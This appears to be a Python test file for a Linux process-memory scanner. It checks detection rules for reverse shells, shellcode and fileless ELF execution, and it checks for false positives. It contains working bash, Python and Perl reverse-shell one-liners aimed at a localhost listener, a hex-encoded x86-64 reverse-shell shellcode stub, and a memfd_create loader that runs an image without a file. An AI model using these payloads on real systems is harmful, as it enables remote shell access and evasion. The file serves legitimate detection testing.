"""Linux threats as live processes hold them, found by kvo-scan with the
installed rules: reverse shells of bash, perl and Python connected to a
listener of this test (the interpreter that started the shell keeps its
text), x86-64 shellcode in an executable anonymous mapping, and ELF images
without a file (a process running from a memfd, an image copied into an
anonymous mapping). The same ELF bytes in an ordinary heap buffer and an
ordinary process running from its file are not reported, nor a program
that runs a sealed memfd copy of its own executable as container runtimes
do (tests/e2e/memfd_reexec.c, compiled here); another image run the same way
is. The ELF image is the build's sleeper, never a program of the host.

Payload bytes are put together inside the child from hex text, so that this
test's own memory holds no copy of them."""

import os
import select
import shutil
import signal
import socket
import subprocess
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import harness  # noqa: E402

PERL = harness.program("perl")
CC = harness.program("cc") or harness.program("gcc")
SLEEP = harness.sleeper()

# execve /bin/sh after socket, connect and a dup2 loop (x86-64, never run).
REVERSE_STUB_HEX = ("6a2958996a025f6a015e0f05489748b90200115c7f00000151"
                    "4889e66a105a6a2a580f056a035e48ffce6a21580f0575f6"
                    "6a3b589948bb2f62696e2f736800534889e752574889e60f05")
SHELLCODE_HOLDER = ("import mmap, sys, time\n"
                    "m = mmap.mmap(-1, 8192, prot=mmap.PROT_READ | mmap.PROT_WRITE | mmap.PROT_EXEC)\n"
                    "m.seek(1000); m.write(bytes.fromhex(sys.argv[1]))\n"
                    "print('ready', flush=True); time.sleep(600)\n")
ELF_COPY = ("import mmap, sys, time\n"
            "data = open(sys.argv[1], 'rb').read()\n"
            "m = mmap.mmap(-1, len(data) + 4096)\n"
            "m.write(data)\n"
            "print('ready', flush=True); time.sleep(600)\n")
ELF_IN_HEAP = ("import sys, time\n"
               "data = open(sys.argv[1], 'rb').read()\n"
               "print('ready', flush=True); time.sleep(600)\n")
MEMFD_EXEC = ("import os, sys\n"
              "fd = os.memfd_create('payload', 0)\n"
              "os.write(fd, open(sys.argv[1], 'rb').read())\n"
              "os.execv('/proc/self/fd/%d' % fd, ['payload', '600'])\n")


# A shell is waited for this long to connect, and again to answer: a bound
# for a hung case only (the case's own CTest limit is 300 s).
SHELL_WAIT_S = harness.DEADLINE_S * 2


def kill_quietly(pid):
    try:
        os.kill(pid, signal.SIGKILL)
    except ProcessLookupError:
        pass


class LinuxThreats(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.tree = harness.Tree("rules_linux")
        cls.work = tempfile.mkdtemp(prefix="kvo-rules-linux-")
        cls.reexec = None
        if CC:
            cls.reexec = os.path.join(cls.work, "memfd_reexec")
            subprocess.run([CC, "-O1", "-o", cls.reexec, os.path.join(harness.HERE, "memfd_reexec.c")],
                           check=True, capture_output=True)

    @classmethod
    def tearDownClass(cls):
        cls.tree.cleanup()
        shutil.rmtree(cls.work, ignore_errors=True)

    def setUp(self):
        self.children = harness.Children()
        self.addCleanup(self.children.stop)

    def scan(self, pid):
        return harness.scan_rule_ids(self.tree, pid)

    def assert_found(self, pid, rule):
        status, ids, text = self.scan(pid)
        self.assertEqual(status, 1, text)
        self.assertIn(rule, ids, text)

    def shell_connection(self, listener, p, name):
        """The connection the shell p makes to the listener, once the shell
        answers on it. Each wait is for that event (or p's end, which fails
        the case at once with what p said) under a deadline that only ends a
        hung case, however long a busy machine takes to start the shell."""
        conn = None

        def accepted():
            nonlocal conn
            if select.select([listener], [], [], 0)[0]:
                conn, _ = listener.accept()
            return conn is not None or p.poll() is not None

        harness.wait_until(accepted, timeout=SHELL_WAIT_S)
        self.assertIsNotNone(conn, "%s never connected (exit status %s): %s"
                             % (name, p.poll(), self.children_stderr(p)))
        self.addCleanup(conn.close)
        # The shell is up once it prompts or answers on the connection.
        conn.sendall(b"echo up\n")
        got = b""

        def answered():
            nonlocal got
            if select.select([conn], [], [], 0)[0]:
                chunk = conn.recv(4096)
                if not chunk:
                    return True
                got += chunk
            return b"up" in got or p.poll() is not None

        harness.wait_until(answered, timeout=SHELL_WAIT_S)
        self.assertIn(b"up", got, "%s never answered (exit status %s): %s"
                      % (name, p.poll(), self.children_stderr(p)))
        return conn

    def children_stderr(self, p):
        try:
            with open(self.stderr_of[p.pid], errors="replace") as f:
                return f.read()
        except (KeyError, OSError):
            return ""

    def test_reverse_shells_connected_to_a_listener(self):
        listener = socket.socket()
        self.addCleanup(listener.close)
        listener.bind(("127.0.0.1", 0))
        listener.listen(8)
        port = listener.getsockname()[1]
        cases = [
            ("bash", ["bash", "-c", "bash -i >& /dev/tcp/127.0.0.1/%d 0>&1; exit 0" % port],
             "KVO-REVSHELL-BASH-0001"),
            ("python", [sys.executable, "-c",
                        "import socket,os,pty;s=socket.socket(socket.AF_INET,socket.SOCK_STREAM);"
                        "s.connect((\"127.0.0.1\",%d));os.dup2(s.fileno(),0); os.dup2(s.fileno(),1);"
                        "os.dup2(s.fileno(),2);pty.spawn(\"/bin/sh\")" % port],
             "KVO-WEBSHELL-PY-0002"),
        ]
        if PERL:
            cases.append(("perl", [PERL, "-e",
                                   "use Socket;$i=\"127.0.0.1\";$p=%d;socket(S,PF_INET,SOCK_STREAM,"
                                   "getprotobyname(\"tcp\"));if(connect(S,sockaddr_in($p,inet_aton($i)))){"
                                   "open(STDIN,\">&S\");open(STDOUT,\">&S\");open(STDERR,\">&S\");"
                                   "system(\"/bin/sh -i\");};" % port],
                          "KVO-REVSHELL-PERL-0001"))
        self.stderr_of = {}
        for name, cmd, rule in cases:
            with self.subTest(shell=name):
                # Its own stderr file, read when it fails before answering.
                err_path = os.path.join(self.work, "%s.stderr" % name)
                with open(err_path, "wb") as err:
                    p = subprocess.Popen(cmd, stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL,
                                         stderr=err)
                self.children.append(p)
                self.stderr_of[p.pid] = err_path
                self.shell_connection(listener, p, name)
                self.assert_found(p.pid, rule)

    def test_shellcode_in_an_executable_anonymous_mapping(self):
        p = self.children.start([sys.executable, "-c", SHELLCODE_HOLDER, REVERSE_STUB_HEX])
        status, ids, text = self.scan(p.pid)
        self.assertEqual(status, 1, text)
        self.assertTrue({"KVO-SHELLCODE-X64-0001", "KVO-SHELLCODE-X64-0002"} <= ids, text)

    def test_elf_images_without_a_file(self):
        memfd = self.children.start([sys.executable, "-c", MEMFD_EXEC, SLEEP], ready=False)
        self.assertTrue(harness.wait_until(
            lambda: os.readlink("/proc/%d/exe" % memfd.pid).startswith("/memfd:payload")))
        self.assert_found(memfd.pid, "KVO-FILELESS-ELF-0001")
        copy = self.children.start([sys.executable, "-c", ELF_COPY, SLEEP])
        self.assert_found(copy.pid, "KVO-FILELESS-ELF-0001")

    def memfd_image(self, mode, name, argv0, image):
        """Starts memfd_reexec; the pid that runs the memfd once it does."""
        p = self.children.start([self.reexec, mode, name, argv0, image], ready=False)

        def running_memfd():
            pids = [p.pid]
            if mode == "fork":
                try:
                    with open("/proc/%d/task/%d/children" % (p.pid, p.pid)) as f:
                        pids = [int(c) for c in f.read().split()]
                except OSError:
                    return None
            for pid in pids:
                try:
                    if os.readlink("/proc/%d/exe" % pid).startswith("/memfd:"):
                        return pid
                except OSError:
                    pass
            return None
        pid = harness.wait_until(running_memfd)
        self.assertTrue(pid, "memfd_reexec %s did not run its memfd" % mode)
        if pid != p.pid:
            # The child would outlive its parent's kill.
            self.addCleanup(kill_quietly, pid)
        return pid

    def test_memfd_copies_of_the_own_program_are_not_reported_other_images_are(self):
        if not self.reexec:
            self.skipTest("no C compiler (Debian package gcc)")
        me = self.reexec
        cloned = "tool_cloned:/proc/self/exe"
        # (what, mode, memfd name, argv[0], image, reported)
        cases = [
            ("own program, started by its path", "exec", cloned, me, "self", False),
            ("own program, the parent's executable", "fork", cloned, "tool", "self", False),
            ("own program, named after its path", "exec", "tool:" + me, "tool", "self", False),
            ("another image named and started as the program", "exec", "tool:" + me, me, SLEEP, True),
            ("another image than the parent's", "fork", cloned, me, SLEEP, True),
        ]
        for what, mode, name, argv0, image, reported in cases:
            with self.subTest(case=what):
                pid = self.memfd_image(mode, name, argv0, image)
                status, ids, text = self.scan(pid)
                if reported:
                    self.assertEqual(status, 1, text)
                    self.assertIn("KVO-FILELESS-ELF-0001", ids, text)
                else:
                    self.assertEqual((status, ids), (0, set()), text)

    def test_elf_bytes_in_a_heap_buffer_and_a_binary_run_from_its_file_are_not_reported(self):
        heap = self.children.start([sys.executable, "-c", ELF_IN_HEAP, SLEEP])
        plain = self.children.start([SLEEP, "600"], ready=False)
        self.assertTrue(harness.wait_until(lambda: os.readlink("/proc/%d/exe" % plain.pid) == os.path.realpath(SLEEP)))
        for p in (heap, plain):
            status, ids, text = self.scan(p.pid)
            self.assertEqual((status, ids), (0, set()), text)


if __name__ == "__main__":
    unittest.main()
